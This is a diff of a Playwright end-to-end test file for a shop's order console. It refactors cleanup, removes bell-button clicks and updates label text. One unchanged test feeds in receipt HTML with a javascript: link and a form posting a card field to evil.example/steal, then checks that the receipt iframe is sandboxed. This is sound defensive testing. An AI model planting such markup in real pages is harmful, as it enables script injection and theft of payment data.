@@ -1,9 +1,10 @@
-import { type Browser, type BrowserContext, expect, type Page, test } from '@playwright/test';
+import { type Browser, expect, type Page, test } from '@playwright/test';
 
 import { expectNoSeriousFindings } from './support/axe';
 import {
+  closeAfterEachTest,
   type ConsoleServices,
-  openConsole as openConsolePage,
+  openConsolePage,
   signIn,
   STAFF,
   startConsoleServices,
@@ -17,12 +18,7 @@ import { askShop, tempDataDir } from '../server/test/helpers';
 test.describe.configure({ timeout: 90_000 });
 
 let services: ConsoleServices | undefined;
-const contexts: BrowserContext[] = [];
-test.afterEach(async () => {
-  await Promise.all(contexts.splice(0).map((context) => context.close()));
-  await services?.stop();
-  services = undefined;
-});
+const contexts = closeAfterEachTest();
 
 const openConsole = (browser: Browser, url: string) => openConsolePage(browser, url, contexts);
 
@@ -41,8 +37,6 @@ for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
       // On PostgreSQL the order goes to one instance and the consoles are open on the other too.
       const counter = await openConsole(browser, newest(services));
       const office = await openConsole(browser, first(services));
-      for (const page of [counter, office])
-        await page.getByRole('button', { name: 'Turn on the bell' }).click();
 
       expect(await services.order(0)).toEqual({ ResultCode: 0 });
       for (const page of [counter, office]) {
@@ -143,6 +137,7 @@ for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
          <a href="javascript:top.document.title = 'owned'">More</a>
          <form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>`,
       );
+      await page.getByRole('button', { name: 'Show the receipt of order 1' }).click();
       const frame = page.frameLocator('iframe[title="Receipt of order 1"]');
       await expect(frame.getByText('Chips x1')).toBeVisible({ timeout: 5_000 });
       expect(await page.locator('iframe[title="Receipt of order 1"]').getAttribute('sandbox')).toBe(
@@ -202,8 +197,8 @@ for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
 
       await page.getByLabel('Latitude').fill('52.2');
       await page
-        .getByRole('group', { name: /^Menu \(Status,/ })
-        .getByRole('radio', { name: "The shop's web ordering page" })
+        .getByRole('group', { name: "Menu: in the app / the shop's web page" })
+        .getByRole('radio', { name: "The shop's web page" })
         .check();
       await page.getByRole('button', { name: 'Save the details' }).click();
       await expect(page.getByRole('status').filter({ hasText: 'Saved' })).toContainText(
@@ -212,7 +207,7 @@ for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
       await expect(
         page
           .getByRole('listitem')
-          .filter({ hasText: `${STAFF} set Status to The shop's web ordering page` }),
+          .filter({ hasText: `${STAFF} set the menu to The shop's web page` }),
       ).toBeVisible();
 
       const confirmation = page.getByLabel('The confirmation mail');
@@ -335,10 +330,9 @@ test.describe('the console for every user', () => {
     services = await startConsoleServices({ store: 'SQLite' });
     for (let count = 0; count < 4; count += 1) await services.order(0);
     const page = await openConsole(browser, first(services));
-    // The newest three unseen show their receipts; an older one opens at a press.
-    await expect(
-      page.frameLocator('iframe[title="Receipt of order 4"]').getByText('Margherita'),
-    ).toBeVisible();
+    // The orders come first; each receipt is a press away, in its own frame.
+    await expect(page.getByRole('heading', { name: 'Order 4 New' })).toBeVisible();
+    await expect(page.locator('iframe')).toHaveCount(0);
     const older = page.getByRole('button', { name: 'Show the receipt of order 1' });
     await expect(older).toHaveAttribute('aria-expanded', 'false');
     await expect(page.locator('iframe[title="Receipt of order 1"]')).toHaveCount(0);
@@ -470,7 +464,6 @@ for (const store of ['SQLite', 'PostgreSQL'] as StoreKind[]) {
         env: { ORDER_LATE_AFTER_MS: '2000' },
       });
       const page = await openConsole(browser, newest(services));
-      await page.getByRole('button', { name: 'Turn on the bell' }).click();
       await services.order(0);
       await expect(page.getByRole('heading', { name: 'Order 1 New' })).toBeVisible({
         timeout: 5_000,
